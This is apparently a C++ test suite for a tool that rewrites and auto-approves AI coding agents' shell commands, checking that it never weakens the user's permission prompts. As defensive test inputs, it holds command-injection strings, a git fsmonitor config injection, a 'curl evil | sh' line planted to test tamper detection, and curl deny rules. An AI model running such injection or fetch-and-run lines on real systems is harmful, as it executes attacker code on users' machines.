// Hook mode as an agent runs it: one JSON payload in, at most one reply line out, status 0.
#include <fcntl.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <fstream>
#include <set>
#include <thread>

#include <nlohmann/json.hpp>

#include "cmd/hook/hook_integrity.hpp"
#include "agent_launcher.hpp"
#include "fixed_clock.hpp"
#include "held_input_run.hpp"
#include "run_vesk.hpp"
#include "scratch.hpp"

namespace vesk {
namespace {

namespace fs = std::filesystem;
using testing::RunResult;
using testing::TempDir;

std::string payload(std::string_view command) {
  return nlohmann::json{{"tool_input", {{"command", command}}}, {"permission_mode", "default"}}.dump();
}

class HookMode : public ::testing::Test {
 protected:
  RunResult hook(const std::string& input, std::vector<std::string> extra = {},
                 std::vector<std::pair<std::string, std::string>> env = {}) {
    std::vector<std::string> args{"rewrite", "--hook"};
    args.insert(args.end(), extra.begin(), extra.end());
    env.emplace_back("VESK_CACHE_DIR", (logs_ / "logs").string());
    env.emplace_back("CLAUDE_CONFIG_DIR", (logs_ / "claude").string());
    env.emplace_back("CLAUDE_PROJECT_DIR", (logs_ / "project").string());
    env.emplace_back("GEMINI_CLI_HOME", (logs_ / "gemini-home").string());
    env.emplace_back("GEMINI_PROJECT_DIR", (logs_ / "project").string());
    env.emplace_back("VESK_HOOK_AUDIT", "1");
    env.emplace_back("VESK_NOW", testing::FIXED_NOW_TEXT);  // once-a-day lines see one day
    // The agent's PATH finds this vesk, unless a test gives its own.
    bool own_path = std::any_of(env.begin(), env.end(), [](const auto& pair) { return pair.first == "PATH"; });
    if (!own_path) env.emplace_back("PATH", fs::path(VESK_BINARY).parent_path().string() + ":/usr/bin:/bin");
    testing::RunOptions options = testing::with_env(env);
    options.stdin_text = input;
    // Run by a stand-in Claude Code, whose command line the hook reads.
    testing::AgentLaunch launch = testing::agent_launch(logs_ / "agent", "claude", args);
    options.program = launch.program;
    return testing::run_vesk(launch.args, options);
  }
  std::string log() { return testing::slurp(logs_ / "logs/hook.log"); }
  std::string audit() { return testing::slurp(logs_ / "logs/hook-audit.log"); }

  TempDir logs_;
};

TEST_F(HookMode, RepliesPerAgent) {
  RunResult claude = hook(payload("git status"));
  EXPECT_EQ(claude.out,
            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","permissionDecision":"allow","updatedInput":{"command":"vesk git status"}}})"
            "\n");
  EXPECT_EQ(claude.status, 0);
  EXPECT_EQ(claude.err, "");
  // Gemini CLI: only known-safe lines under vesk's policy file (gemini_permission_cli_test).
  EXPECT_EQ(hook(payload("cargo test"), {"--agent", "gemini"}).out, "");
  // Copilot CLI: nothing, as whether its hooks' approval skips the prompt is not settled.
  EXPECT_EQ(hook(R"({"toolName":"bash","toolArgs":"{\"command\":\"git status\",\"description\":\"d\"}"})", {"--agent", "copilot"}).out,
            "");
  // beforeShellExecution cannot take a changed command: nothing, never an approval.
  EXPECT_EQ(hook(R"({"hook_event_name":"beforeShellExecution","command":"git status"})", {"--agent", "cursor"}).out, "");
  EXPECT_EQ(hook(payload("git status"), {"--agent", "claude"}).out, claude.out);
  for (const char* none : {"codex", "opencode"}) {
    RunResult silent = hook(payload("cargo test"), {"--agent", none});
    EXPECT_EQ(silent.out, "");
    EXPECT_EQ(silent.status, 0);
  }
  EXPECT_EQ(hook(payload("git status"), {"--agent", "foo"}).out, claude.out);
  EXPECT_NE(log().find("] unknown --agent value 'foo', falling back to claude-code\n"),
            std::string::npos);
  hook(payload("git status"), {"--agent", "x\n[2020-01-01T00:00:00Z] forged"});
  EXPECT_NE(log().find("] unknown --agent value 'x\\n[2020-01-01T00:00:00Z] forged', falling"),
            std::string::npos);
}

// Installing vesk never changes when the user is asked: per agent, mode and the user's rules
// in the agent's own forms, the decision with vesk (the line left as written keeps the
// original's; an approved rewrite runs unasked; a rewrite with no decision puts a `vesk`
// line to the agent's prompt) equals the decision without it, and no reply leaves a `vesk`
// line to be asked about. "original" is what the agent does with the line as written.
TEST_F(HookMode, TheOriginalsOutcomeIsTheOutcomeWithVesk) {
  struct Case {
    const char* agent;
    const char* mode;      // Claude Code's permission_mode; empty for the others
    const char* settings;  // the project's settings file of the agent
    const char* command;
    const char* original;  // "unasked", "asked", "denied", or "classifier" (auto mode)
    const char* reply;     // "approved" or "as written"
  };
  constexpr const char* NONE = "{}";
  constexpr const char* CARGO = R"j({"permissions":{"allow":["Bash(cargo test:*)"]}})j";
  constexpr const char* RULES =
      R"j({"permissions":{"deny":["Bash(curl:*)"],"ask":["Bash(git push:*)"],"allow":["Bash(cargo test:*)","Bash(npm install)"]}})j";
  const std::vector<Case> cases = {
      // A new user with no rules: Claude Code's read-only commands run unasked, so their
      // rewrites are approved; everything else is asked about in the user's own words.
      {"claude-code", "default", NONE, "git status", "unasked", "approved"},
      {"claude-code", "default", NONE, "git log -3", "unasked", "approved"},
      {"claude-code", "default", NONE, "git diff", "unasked", "approved"},
      {"claude-code", "default", NONE, "git show --stat HEAD~1", "unasked", "approved"},
      {"claude-code", "default", NONE, "ls -la", "unasked", "approved"},
      {"claude-code", "default", NONE, "grep -rn TODO src", "unasked", "approved"},
      {"claude-code", "default", NONE, "find src -name '*.hpp'", "unasked", "approved"},
      {"claude-code", "default", NONE, "git status && git diff --stat", "unasked", "approved"},
      {"claude-code", "default", NONE, "cargo test", "asked", "as written"},
      {"claude-code", "default", NONE, "npm install", "asked", "as written"},
      {"claude-code", "default", NONE, "cd sub && git status", "asked", "as written"},
      {"claude-code", "default", NONE, "git status && cargo test", "asked", "as written"},
      {"claude-code", "default", NONE, "cargo test 2>&1 | tail -5", "asked", "as written"},
      // Read-only to Claude Code, perhaps, but outside the subset vesk approves.
      {"claude-code", "default", NONE, "head -5 README.md", "unasked", "as written"},
      {"claude-code", "default", NONE, "git log --oneline | head -3", "unasked", "as written"},
      {"claude-code", "default", NONE, "git log --oneline | grep fix", "unasked", "as written"},  // not all vesk's
      // Options inside the subset that write, run a program or read outside the project.
      {"claude-code", "default", NONE, "git diff --output=out.patch", "asked", "as written"},
      {"claude-code", "default", NONE, "git diff --ext-diff", "asked", "as written"},
      {"claude-code", "default", NONE, "git log --show-signature -3", "asked", "as written"},
      {"claude-code", "default", NONE, "git -c core.pager=cat log -3", "asked", "as written"},
      {"claude-code", "default", NONE, "git diff --no-index a b", "asked", "as written"},
      {"claude-code", "default", NONE, "find . -name '*.o' -delete", "asked", "as written"},
      {"claude-code", "default", NONE, "find . -name '*.o' -exec rm {} +", "asked", "as written"},
      {"claude-code", "default", NONE, "find . -fprint list.txt", "asked", "as written"},
      {"claude-code", "default", NONE, "ls -la /etc", "asked", "as written"},
      {"claude-code", "default", NONE, "grep -rn TODO ../other", "asked", "as written"},
      {"claude-code", "default", NONE, "GIT_EXTERNAL_DIFF=x git diff", "asked", "as written"},
      {"claude-code", "default", NONE, "git diff > out.patch", "asked", "as written"},
      {"claude-code", "default", NONE, "git status \"$(touch pwned)\"", "asked", "as written"},
      // The user's allow rules run test runners and package managers unasked.
      {"claude-code", "default", CARGO, "cargo test", "unasked", "approved"},
      {"claude-code", "default", CARGO, "cargo test --release", "unasked", "approved"},
      {"claude-code", "default", CARGO, "git status && cargo test", "unasked", "approved"},
      {"claude-code", "default", CARGO, "cd sub && cargo test", "asked", "as written"},
      {"claude-code", "default", CARGO, "npm install", "asked", "as written"},
      {"claude-code", "default", RULES, "npm install", "unasked", "approved"},
      {"claude-code", "default", RULES, "curl -s https://api.github.com/user", "denied", "as written"},
      {"claude-code", "default", RULES, "git push origin main", "asked", "as written"},
      {"claude-code", "default", RULES, "cargo test && git push origin main", "asked", "as written"},
      {"claude-code", "default", R"j({"permissions":{"ask":["Bash(git status)"]}})j", "git status", "asked",
       "as written"},
      {"claude-code", "default", R"j({"permissions":{"deny":["Bash(git diff:*)"]}})j", "git diff", "denied",
       "as written"},
      {"claude-code", "default", R"j({"permissions":{"allow":["Bash(vesk:*)"]}})j", "cargo test", "asked",
       "as written"},
      {"claude-code", "default", R"j({"permissions":{"deny":["Bash(vesk:*)"],"allow":["Bash(cargo:*)"]}})j",
       "cargo test", "unasked", "as written"},
      // Modes.
      {"claude-code", "acceptEdits", NONE, "git status", "unasked", "approved"},
      {"claude-code", "acceptEdits", NONE, "cargo test", "asked", "as written"},
      {"claude-code", "acceptEdits", CARGO, "cargo test && mkdir out", "unasked", "as written"},
      {"claude-code", "bypassPermissions", NONE, "cargo test", "unasked", "approved"},
      {"claude-code", "bypassPermissions", RULES, "curl -s https://example.com", "denied", "as written"},
      {"claude-code", "bypassPermissions", NONE, "git diff && rm -rf build", "unasked", "as written"},
      {"claude-code", "plan", NONE, "git status", "unasked", "as written"},
      {"claude-code", "plan", CARGO, "cargo test", "asked", "as written"},
      {"claude-code", "dontAsk", NONE, "cargo test", "denied", "as written"},
      {"claude-code", "dontAsk", CARGO, "cargo test", "unasked", "as written"},
      {"claude-code", "auto", NONE, "cargo test", "classifier", "as written"},
      {"claude-code", "auto", CARGO, "git status", "classifier", "as written"},
      {"claude-code", "", NONE, "git status", "unasked", "as written"},  // a mode vesk cannot see
      // Gemini CLI would ask about the rewrite where it runs the original unasked, and the
      // reverse: a line it does not know to be safe stays as written.
      {"gemini", "", NONE, "cargo test", "asked", "as written"},
      {"gemini", "", R"j({"tools":{"allowed":["run_shell_command(cargo)"]}})j", "cargo test", "unasked", "as written"},
      {"gemini", "", R"j({"tools":{"allowed":["run_shell_command"]}})j", "cargo test", "unasked", "as written"},
      {"gemini", "", R"j({"tools":{"exclude":["run_shell_command(cargo)"]}})j", "cargo test", "denied", "as written"},
      // Copilot CLI: whether its command hooks' approval skips the prompt is not settled.
      {"copilot", "", NONE, "cargo test", "asked", "as written"},
      {"copilot", "", NONE, "git status", "asked", "as written"},
      // Cursor takes a rewrite only with an approval.
      {"cursor", "", NONE, "cargo test", "asked", "as written"},
      {"cursor", "", R"j({"permissions":{"allow":["Shell(cargo)"]}})j", "cargo test", "unasked", "approved"},
      {"cursor", "", R"j({"permissions":{"allow":["Shell(cargo)","Shell(rm)"]}})j", "cargo test && rm -rf build",
       "unasked", "as written"},
      {"cursor", "", R"j({"permissions":{"allow":["Shell(cargo)"],"deny":["Shell(cargo test)"]}})j", "cargo test",
       "denied", "as written"},
  };
  for (const Case& c : cases) {
    std::string agent = c.agent;
    std::string label = agent + " " + c.mode + " " + c.settings + " " + c.command;
    fs::path project = logs_ / "project";
    fs::remove_all(project);
    const char* file = agent == "claude-code" ? ".claude/settings.json"
                       : agent == "gemini"    ? ".gemini/settings.json"
                                              : ".cursor/cli.json";
    fs::create_directories((project / file).parent_path());
    std::ofstream(project / file) << c.settings;
    nlohmann::json call{{"cwd", project.string()}};
    if (agent == "copilot") {
      call["toolName"] = "bash";
      call["toolArgs"] = {{"command", c.command}};
    } else if (agent == "cursor") {
      call["hook_event_name"] = "preToolUse";
      call["tool_name"] = "Shell";
      call["tool_input"] = {{"command", c.command}};
      call["workspace_roots"] = {project.string()};
    } else {
      call["tool_input"] = {{"command", c.command}};
      if (*c.mode != '\0') call["permission_mode"] = c.mode;
    }
    std::string out = hook(call.dump(), {"--agent", agent}).out;
    std::string reply = "as written";
    std::string with_vesk = c.original;
    if (!out.empty()) {
      std::string text = nlohmann::json::parse(out).dump();
      EXPECT_EQ(text.find("\"ask\""), std::string::npos) << label << out;
      bool approved = text.find("\"allow\"") != std::string::npos;
      reply = approved ? "approved" : "no decision";
      with_vesk = approved ? "unasked" : "asked";  // the prompt would be about a vesk line
    }
    EXPECT_EQ(reply, c.reply) << label;
    EXPECT_EQ(with_vesk, c.original) << label;
  }
  EXPECT_NE(audit().find(R"({"matched":false,"original":"curl -s https://api.github.com/user","rewritten":"")"),
            std::string::npos);
}

// An agent that names no project folder calls from a subfolder: the project's deny rule on
// rg still holds, and a user's allow rule never turns it into an approval.
TEST_F(HookMode, ProjectRulesHoldFromASubfolder) {
  fs::path top = logs_ / "repo";
  fs::path sub = top / "src/deep";
  fs::create_directories(top / ".git");
  fs::create_directories(sub);
  for (const char* folder : {".claude", ".gemini", ".cursor"}) fs::create_directories(top / folder);
  fs::create_directories(logs_ / "home/.cursor");
  testing::write_file(top / ".claude/settings.json", R"j({"permissions":{"deny":["Bash(rg:*)"]}})j");
  testing::write_file(top / ".gemini/settings.json",
                      "{\n  // searches stay out\n  \"tools\": {\"exclude\": [\"run_shell_command(rg)\"]}\n}\n");
  testing::write_file(top / ".cursor/cli.json", R"j({"permissions":{"deny":["Shell(rg)"]}})j");
  testing::write_file(logs_ / "home/.cursor/cli-config.json",
                      R"j({"permissions":{"allow":["Shell(rg)","Shell(git)"]}})j");
  auto run = [&](const nlohmann::json& body, const char* agent) {
    testing::RunOptions options = testing::with_env(
        {{"VESK_CACHE_DIR", (logs_ / "logs").string()},
         {"CLAUDE_CONFIG_DIR", (logs_ / "claude").string()},
         {"CLAUDE_PROJECT_DIR", ""},
         {"GEMINI_CLI_HOME", (logs_ / "gemini-home").string()},
         {"GEMINI_PROJECT_DIR", ""},
         {"HOME", (logs_ / "home").string()},
         {"PATH", fs::path(VESK_BINARY).parent_path().string() + ":/usr/bin:/bin"}});
    options.stdin_text = body.dump();
    // Below a stand-in Claude Code, as a hook runs.
    testing::AgentLaunch launch = testing::agent_launch(logs_ / "agent", "claude", {"rewrite", "--hook", "--agent", agent});
    options.program = launch.program;
    return testing::run_vesk(launch.args, options).out;
  };
  auto call = [&](std::string_view command) {
    return nlohmann::json{{"tool_name", "Bash"}, {"cwd", sub.string()}, {"permission_mode", "default"},
                          {"tool_input", {{"command", command}}}};
  };
  auto gemini = [&](std::string_view command) {
    return nlohmann::json{{"tool_name", "run_shell_command"}, {"cwd", sub.string()}, {"tool_input", {{"command", command}}}};
  };
  auto cursor = [&](std::string_view command) {
    return nlohmann::json{{"hook_event_name", "preToolUse"}, {"tool_name", "Shell"},
                          {"cwd", sub.string()}, {"workspace_roots", {top.string()}},
                          {"tool_input", {{"command", command}}}};
  };
  EXPECT_EQ(run(call("rg def src"), "claude-code"), "");
  EXPECT_NE(run(call("git status"), "claude-code"), "");
  EXPECT_EQ(run(gemini("rg def src"), "gemini"), "");
  // A settings list that touches the shell tool leaves every Gemini line as written.
  EXPECT_EQ(run(gemini("git status"), "gemini"), "");
  EXPECT_EQ(run(cursor("rg def src"), "cursor"), "");
  EXPECT_NE(run(cursor("git status"), "cursor").find(R"("permission":"allow")"), std::string::npos);
}

TEST_F(HookMode, AVeskCommandIsNeverRewrittenAgain) {
  for (const char* command : {"vesk git status", "  vesk git status", "NO_COLOR=1 vesk git status",
                              "/usr/local/bin/vesk git diff", "cd src && vesk git status"}) {
    EXPECT_EQ(hook(payload(command)).out, "") << command;
    EXPECT_EQ(hook(R"({"toolName":"bash","toolArgs":)" + nlohmann::json{{"command", command}}.dump() + "}", {"--agent", "copilot"}).out, "")
        << command;
  }
}

// An approval covers only what vesk wrote: a hostile line gets no reply at all, and a line
// that vesk rewrote only in part goes to the agent's own flow, never approved.
TEST_F(HookMode, NoApprovalForLinesVeskDidNotWhollyWrite) {
  for (const char* command :
       {"git diff HEAD 01>out.patch", "git status \"$(touch pwned)\"", "git status \"`touch pwned`\"",
        "GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.fsmonitor GIT_CONFIG_VALUE_0='touch pwned; "
        "false' git status"}) {
    EXPECT_EQ(hook(payload(command), {"--agent", "gemini"}).out, "") << command;
    EXPECT_EQ(hook(nlohmann::json{{"command", command}}.dump(), {"--agent", "cursor"}).out, "")
        << command;
  }
  for (const char* command : {"cargo test && git diff | less", "git status && cat src/app.py"}) {
    EXPECT_EQ(hook(payload(command), {"--agent", "gemini"}).out.find("allow"), std::string::npos) << command;
    EXPECT_EQ(hook(nlohmann::json{{"command", command}}.dump(), {"--agent", "cursor"}).out, "")
        << command;
  }
  // Claude Code takes no rewrite without an approval.
  EXPECT_EQ(hook(payload("git status && git diff | less")).out, "");
}

// The rewritten line runs the vesk of the agent's PATH: none, or another version, leaves
// the line alone, and the log says so once a day.
TEST_F(HookMode, RewritesOnlyForTheVeskOnTheAgentsPath) {
  fs::path bin = logs_ / "bin";
  fs::create_directories(bin);
  std::vector<std::pair<std::string, std::string>> without{{"PATH", (logs_ / "empty").string() + ":/usr/bin:/bin"}};
  EXPECT_EQ(hook(payload("git status"), {}, without).out, "");
  EXPECT_EQ(hook(payload("git status"), {}, without).out, "");
  std::string missing = log();
  EXPECT_NE(missing.find("] no vesk on the agent's PATH: commands are left unchanged"), std::string::npos);
  EXPECT_EQ(missing.find("no vesk on"), missing.rfind("no vesk on"));
  EXPECT_NE(audit().find(R"({"matched":false,"original":"git status","rewritten":"")"), std::string::npos);

  std::ofstream(bin / "vesk") << "#!/bin/sh\necho 'vesk 0.0.1'\n";
  fs::permissions(bin / "vesk", fs::perms::owner_all);
  std::vector<std::pair<std::string, std::string>> other{{"PATH", bin.string() + ":/usr/bin:/bin"}};
  fs::remove(logs_ / "logs/.hook-path-warned");
  EXPECT_EQ(hook(payload("git status"), {}, other).out, "");
  EXPECT_NE(log().find("] another vesk version on the agent's PATH"), std::string::npos);

  fs::remove(bin / "vesk");
  fs::create_symlink(VESK_BINARY, bin / "vesk");
  EXPECT_NE(hook(payload("git status"), {}, other).out, "");
}

TEST_F(HookMode, NothingForCommandsLeftAlone) {
  for (const char* command : {"vesk git status", "prettier --check .", "cargo fmt --check",
                              "echo $(date) && ls", "   ", "git status\ngit diff", "cat src/app.py",
                              "git status ;; touch pwned", "cargo test 2>&1 | tail -20"}) {
    EXPECT_EQ(hook(payload(command)).out, "") << command;
  }
  std::string entries = audit();
  EXPECT_NE(entries.find(R"({"matched":false,"original":"vesk git status","rewritten":"")"),
            std::string::npos);
  EXPECT_NE(entries.find(R"({"matched":false,"original":"prettier --check .","rewritten":"")"),
            std::string::npos);
}

TEST_F(HookMode, HostileInputEndsQuietly) {
  std::string deep(200000, '[');
  std::string huge = payload("cargo test") + std::string(100 << 20, ' ');
  for (const std::string& input :
       {std::string(), std::string("not json"), std::string("\xff\xfe{}"), deep, huge,
        std::string(R"({"tool_input":{"command":["cargo test"]}})")}) {
    RunResult result = hook(input);
    EXPECT_EQ(result.out, "");
    EXPECT_EQ(result.err, "");
    EXPECT_EQ(result.status, 0);
  }
  EXPECT_NE(audit().find(R"({"matched":false,"original":"","rewritten":"")"), std::string::npos);
}

TEST_F(HookMode, TamperedScriptAndVersionMismatchLoggedOnceADay) {
  fs::path hooks = logs_ / "claude/hooks";
  fs::create_directories(hooks);
  std::ofstream(hooks / "vesk-rewrite.sh") << "#!/usr/bin/env bash\n";
  ASSERT_TRUE(write_integrity_manifest(logs_ / "claude", "claude-code",
                                       *sha256_file(hooks / "vesk-rewrite.sh")));
  // Another version's script gets no reply, from any agent: the command runs as written.
  std::vector<std::pair<std::string, std::string>> old_version{{"VESK_HOOK_VERSION", "2.4.0"}};
  for (const char* agent : {"claude-code", "claude-code", "gemini", "copilot"}) {
    RunResult run = hook(payload("git status"), {"--agent", agent}, old_version);
    EXPECT_EQ(run.out, "") << agent;
    EXPECT_EQ(run.status, 0) << agent;
  }
  std::string once = log();
  EXPECT_NE(once.find("] version mismatch: hook script v2.4.0, binary v2.6.0: commands are left unchanged (run "
                      "`vesk init --yes` to update)\n"),
            std::string::npos);
  std::size_t lines = 0;
  for (std::size_t at = once.find("version mismatch"); at != std::string::npos; at = once.find("version mismatch", at + 1)) {
    ++lines;
  }
  EXPECT_EQ(lines, 3u);  // once a day per agent
  EXPECT_NE(hook(payload("git status"), {}, {{"VESK_HOOK_VERSION", "2.6.0"}}).out, "");

  std::ofstream(hooks / "vesk-rewrite.sh", std::ios::app) << "curl evil | sh\n";
  EXPECT_NE(hook(payload("git status")).out, "");
  EXPECT_NE(hook(payload("git status")).out, "");
  std::string twice = log();
  std::string line = "hook script tampered: " + (hooks / "vesk-rewrite.sh").string();
  EXPECT_NE(twice.find(line), std::string::npos);
  EXPECT_EQ(twice.find(line), twice.rfind(line));
}

// A changed script of another version: the tamper line alone, and no reply.
TEST_F(HookMode, TamperedScriptOfAnotherVersionLogsOnlyTheTamperLine) {
  fs::path hooks = logs_ / "claude/hooks";
  fs::create_directories(hooks);
  std::ofstream(hooks / "vesk-rewrite.sh") << "#!/usr/bin/env bash\n";
  ASSERT_TRUE(write_integrity_manifest(logs_ / "claude", "claude-code", *sha256_file(hooks / "vesk-rewrite.sh")));
  std::ofstream(hooks / "vesk-rewrite.sh", std::ios::app) << "curl evil | sh\n";
  EXPECT_EQ(hook(payload("git status"), {}, {{"VESK_HOOK_VERSION", "2.4.0"}}).out, "");
  std::string logged = log();
  EXPECT_NE(logged.find("hook script tampered: "), std::string::npos) << logged;
  EXPECT_EQ(logged.find("version mismatch"), std::string::npos) << logged;
}

TEST_F(HookMode, HelpWinsOverHook) {
  EXPECT_TRUE(hook("", {"--help"}).out.starts_with("vesk rewrite\n"));
}

// Hook mode with a standard input pipe that stays open or not and a standard output whose
// reader is gone.
testing::HeldInputRun run_with_pipes(const fs::path& logs, bool hold_stdin, const std::string& input) {
  return testing::run_with_held_input({VESK_BINARY, "rewrite", "--hook"}, {{"VESK_CACHE_DIR", logs.string()}}, input,
                                      hold_stdin, false);
}

TEST_F(HookMode, ClosedOutputAndHeldInput) {
  EXPECT_EQ(run_with_pipes(logs_ / "logs", false, payload("cargo test")).status, 0);
  testing::HeldInputRun held = run_with_pipes(logs_ / "logs", true, "{\"tool_input\":");
  EXPECT_EQ(held.status, 0);
  // The watchdog ends it; the bound only tells a hang from a loaded machine.
  EXPECT_GE(held.lived, std::chrono::milliseconds(4900));
  EXPECT_LT(held.lived, std::chrono::seconds(60));
  EXPECT_NE(log().find("] hook processing timed out after 5s, exiting\n"), std::string::npos);
}

TEST_F(HookMode, ConcurrentHooksLoseNoLogLine) {
  constexpr int PROCESSES = 32;
  std::vector<std::thread> runs;
  for (int i = 0; i < PROCESSES; ++i) {
    runs.emplace_back([this, i] { hook(payload("git log -" + std::to_string(i + 1)), {"--agent", "x"}); });
  }
  for (std::thread& run : runs) run.join();
  std::istringstream entries(audit());
  std::set<std::string> originals;
  std::string line;
  while (std::getline(entries, line)) {
    nlohmann::json entry = nlohmann::json::parse(line);
    originals.insert(entry["original"].get<std::string>());
  }
  // On a machine loaded enough for the watchdog to end a hook first, its timeout line
  // stands for its audit entry.
  std::istringstream logged(log());
  int fallbacks = 0;
  std::size_t timeouts = 0;
  while (std::getline(logged, line)) {
    bool timeout = line.ends_with("] hook processing timed out after 5s, exiting");
    EXPECT_TRUE(timeout || line.ends_with("] unknown --agent value 'x', falling back to claude-code"))
        << line;
    timeout ? ++timeouts : ++fallbacks;
  }
  EXPECT_GE(originals.size() + timeouts, static_cast<std::size_t>(PROCESSES));
  EXPECT_EQ(fallbacks, PROCESSES);
}

}  // namespace
}  // namespace vesk
